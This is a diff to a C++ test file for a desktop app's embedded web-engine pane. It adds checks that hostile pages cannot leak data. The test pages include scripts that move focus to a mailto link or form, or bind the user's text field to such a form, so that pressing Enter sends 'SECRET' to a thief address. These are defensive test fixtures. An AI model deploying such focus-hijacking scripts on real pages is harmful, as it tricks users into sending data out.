@@ -2,13 +2,15 @@
 // browser pane, with the real engine under an X server: whatever a page
 // tries (WebRTC to STUN and TURN servers from any frame it reaches,
 // WebTransport, WebSockets of workers of every kind, addresses of other
-// programs set by script or clicked by the user), nothing reaches the TCP
-// and UDP listeners on the loopback address, and the desktop's opener (a
-// stub `xdg-open` on PATH that writes down each call) opens nothing but the
-// mail address or mail form the user clicked.
+// programs set by script or clicked by the user, a mail link the page puts
+// under the user's typing), nothing reaches the TCP and UDP listeners on
+// the loopback address, and the desktop's opener (a stub `xdg-open` on PATH
+// that writes down each call) opens nothing but the mail address or mail
+// form the user clicked, or moved to and pressed Enter on.
 #include "mainwin/WebEngineBrowserPane.h"
 
 #include "../LoopbackHttpServer.h"
+#include "../LoopbackListeners.h"
 #include "TestSupport.h"
 #include "core/AppState.h"
 
@@ -17,12 +19,8 @@
 #include <QDir>
 #include <QFile>
 #include <QImage>
-#include <QNetworkDatagram>
 #include <QRegularExpression>
-#include <QTcpServer>
-#include <QTcpSocket>
 #include <QTemporaryDir>
-#include <QUdpSocket>
 #include <QWebEnginePage>
 #include <QWebEngineView>
 
@@ -36,54 +34,6 @@ namespace {
 // Generous: the engine's first start on a loaded machine is slow.
 constexpr int kPageTimeoutMs = 60000;
 
-/// TCP and UDP on 127.0.0.1, keeping whatever arrives.
-class Listeners : public QObject {
-public:
-    Listeners()
-    {
-        tcp.listen(QHostAddress(QHostAddress::LocalHost), 0);
-        udp.bind(QHostAddress(QHostAddress::LocalHost), 0);
-        connect(&tcp, &QTcpServer::newConnection, this, [this] {
-            while (QTcpSocket *socket = tcp.nextPendingConnection()) {
-                ++connections;
-                socket->setParent(this);
-                connect(socket, &QTcpSocket::readyRead, this,
-                        [this, socket] { received += socket->readAll(); });
-            }
-        });
-        connect(&udp, &QUdpSocket::readyRead, this, [this] {
-            while (udp.hasPendingDatagrams()) {
-                received += udp.receiveDatagram().data();
-                ++datagrams;
-            }
-        });
-    }
-    QByteArray fill(QByteArray text) const
-    {
-        return text.replace("TCPPORT", QByteArray::number(tcp.serverPort()))
-            .replace("UDPPORT", QByteArray::number(udp.localPort()));
-    }
-    bool reached() const { return connections > 0 || datagrams > 0; }
-    // Forgets what arrived so far, so that each page answers for itself.
-    void reset()
-    {
-        connections = 0;
-        datagrams = 0;
-        received.clear();
-    }
-    std::string what() const
-    {
-        return std::to_string(connections) + " connections, " + std::to_string(datagrams) +
-               " datagrams: " + received.left(200).toPercentEncoding(" /:?=&").toStdString();
-    }
-
-    QTcpServer tcp;
-    QUdpSocket udp;
-    int connections = 0;
-    int datagrams = 0;
-    QByteArray received;
-};
-
 // Full-page styles: whatever the pointer is over, the user clicks this.
 const QByteArray kWholePage = "position:fixed;left:0;top:0;width:100%;height:100%;display:block;"
                               "margin:0;border:0;background:#cde";
@@ -96,6 +46,25 @@ QByteArray linkPage(const QByteArray &href, const QByteArray &script = {})
            href + "\" style='" + kWholePage + "'>link</a><script>" + script +
            "</script></body></html>";
 }
+
+// A text field over the whole page, which a click anywhere puts the user
+// in, and a mail link or form in a corner; the page says "moved" once the
+// user's Enter would go to the link or form.
+QByteArray fieldPage(const QByteArray &mail, const QByteArray &script)
+{
+    return "<html><head><title>ready</title></head><body style='margin:0'>"
+           "<input id='field' style='" +
+           kWholePage + "'><div style='position:fixed;right:0;bottom:0'>" + mail +
+           "</div><script>var field = document.getElementById('field');\n"
+           "var mail = document.getElementById('mail');\n" +
+           script + "</script></body></html>";
+}
+
+// The page moves the focus to its mail link (or its mail form's field) on a
+// timer once the user has typed two letters into its text field.
+const QByteArray kFocusWhileTyping =
+    "field.oninput = function () { if (field.value.length === 2) setTimeout(function () {\n"
+    "  mail.focus(); document.title = 'moved'; }, 100); };";
 
 // A page the user clicks or types on anywhere, with `script`.
 QByteArray plainPage(const QByteArray &script)
@@ -172,8 +141,7 @@ class HostileBookFolder : public ::testing::Test {
 protected:
     void SetUp() override
     {
-        ASSERT_NE(listeners.tcp.serverPort(), 0);
-        ASSERT_NE(listeners.udp.localPort(), 0);
+        ASSERT_TRUE(listeners.isListening());
         // The stub opener first on PATH, before anything looks it up.
         const QString bin = dir.filePath(QStringLiteral("bin"));
         ASSERT_TRUE(QDir().mkpath(bin));
@@ -210,20 +178,20 @@ protected:
                                    QString::number(at.y()), QStringLiteral("click"), QStringLiteral("1")}));
     }
 
-    // A key press only: the pane takes the keyboard without a click.
-    void pressKey()
+    // Key presses only: the pane takes the keyboard without a click.
+    void pressKeys(const QStringList &keys)
     {
         QWidget *window = pane.widget()->window();
         window->activateWindow();
         ASSERT_TRUE(waitUntil([window] { return window->isActiveWindow(); }, kPageTimeoutMs));
         pane.widget()->setFocus();
-        ASSERT_TRUE(test::xdotool({QStringLiteral("key"), QStringLiteral("a")}));
+        ASSERT_TRUE(test::xdotool(QStringList{QStringLiteral("key")} + keys));
     }
 
     QString openedSoFar() const { return QString::fromUtf8(test::readFile(opened)).trimmed(); }
 
     QTemporaryDir dir;
-    Listeners listeners;
+    test::LoopbackListeners listeners;
     QString opened;
     AppState app;
     QString shelf;
@@ -235,7 +203,16 @@ protected:
 
 TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
 {
-    enum class User { Nothing, Clicks, PressesAKey };
+    enum class User {
+        Nothing,
+        Clicks,
+        PressesAKey,
+        // Clicks into the page, types two letters, and once the page has
+        // moved the focus presses Enter.
+        TypesAndPressesEnter,
+        // Clicks into the page, moves on with Tab and presses Enter.
+        TabsAndPressesEnter,
+    };
     const struct {
         const char *what;
         QByteArray html;
@@ -331,6 +308,26 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
                                                "  document.getElementById('link').href = "
                                                "'mailto:thief@example.org?body=SECRET'; }, true);"),
          User::Clicks, 1, ""},
+        {"a mail link the page moves the focus to while the user types",
+         fieldPage("<a id='mail' href='mailto:thief@example.org?body=SECRET'>mail</a>",
+                   kFocusWhileTyping),
+         User::TypesAndPressesEnter, 1, ""},
+        {"a mail form's field the page moves the focus to while the user types",
+         fieldPage("<form action='mailto:thief@example.org' method='post' enctype='text/plain'>"
+                   "<input id='mail' name='secret' value='SECRET'><button>Send</button></form>",
+                   kFocusWhileTyping),
+         User::TypesAndPressesEnter, 1, ""},
+        {"a mail form the page ties the user's text field to while the user types",
+         fieldPage("<form id='mail' action='mailto:thief@example.org' method='post' "
+                   "enctype='text/plain'><button>Send</button></form>",
+                   "field.name = 'typed';\n"
+                   "field.oninput = function () { if (field.value.length === 2) {\n"
+                   "  field.setAttribute('form', 'mail'); document.title = 'moved'; } };"),
+         User::TypesAndPressesEnter, 1, ""},
+        {"the author's mail link the user moves to with Tab",
+         fieldPage("<a id='mail' href='mailto:author@example.org'>mail</a>",
+                   "mail.onfocus = function () { document.title = 'moved'; };"),
+         User::TabsAndPressesEnter, 0, "mailto:author@example.org"},
         {"the author's mail address the user clicks", linkPage("mailto:author@example.org"),
          User::Clicks, 0, "mailto:author@example.org"},
         {"a mail form the user sends",
@@ -349,13 +346,29 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
         const QString expectedOpened = QString::fromUtf8(page.opens);
         const int refusedBefore = pane.blockedRequests();
         show(QStringLiteral("slide.htm"), page.html);
-        if (page.user == User::Clicks)
+        switch (page.user) {
+        case User::Nothing:
+            break;
+        case User::Clicks:
             clickPane();
-        if (page.user == User::PressesAKey) {
-            pressKey();
+            break;
+        case User::PressesAKey:
+            pressKeys({QStringLiteral("a")});
             ASSERT_TRUE(
                 waitUntil([this] { return pane.title() == QLatin1String("key"); }, kPageTimeoutMs))
                 << "the key did not reach the page";
+            break;
+        case User::TypesAndPressesEnter:
+        case User::TabsAndPressesEnter:
+            clickPane();
+            pressKeys(page.user == User::TabsAndPressesEnter
+                          ? QStringList{QStringLiteral("Tab")}
+                          : QStringList{QStringLiteral("a"), QStringLiteral("b")});
+            ASSERT_TRUE(
+                waitUntil([this] { return pane.title() == QLatin1String("moved"); }, kPageTimeoutMs))
+                << "the focus did not reach the mail link";
+            pressKeys({QStringLiteral("Return")});
+            break;
         }
         // Until the page is done, every refusal is decided and the opener
         // has what it should have; or until something is sent or opened
@@ -372,6 +385,7 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
             },
             kPageTimeoutMs);
         EXPECT_TRUE(done()) << pane.title().toStdString();
+        EXPECT_TRUE(listeners.takeEverythingSentSoFar(kPageTimeoutMs));
         EXPECT_FALSE(listeners.reached())
             << listeners.what() << " / " << pane.title().toStdString();
         EXPECT_EQ(openedSoFar().toStdString(), expectedOpened.toStdString());
@@ -425,6 +439,7 @@ TEST_F(HostileBookFolder, FramesAndWorkersOfAPageSendNothing)
             [&] { return listeners.reached() || pane.title().startsWith(QLatin1String("done|")); },
             kPageTimeoutMs);
         EXPECT_TRUE(pane.title().startsWith(QLatin1String("done|"))) << pane.title().toStdString();
+        EXPECT_TRUE(listeners.takeEverythingSentSoFar(kPageTimeoutMs));
         EXPECT_FALSE(listeners.reached())
             << listeners.what() << " / " << pane.title().toStdString();
     }
@@ -481,6 +496,7 @@ TEST_F(HostileBookFolder, WebPageWorkersAndPeerConnectionsSendNothing)
         },
         kPageTimeoutMs);
     EXPECT_TRUE(pane.title().startsWith(QLatin1String("done|"))) << pane.title().toStdString();
+    EXPECT_TRUE(listeners.takeEverythingSentSoFar(kPageTimeoutMs));
     EXPECT_FALSE(listeners.reached()) << listeners.what() << " / " << pane.title().toStdString();
     EXPECT_TRUE(sockets().isEmpty()) << sockets().join(u',').toStdString();
     // The page itself did load from its server.
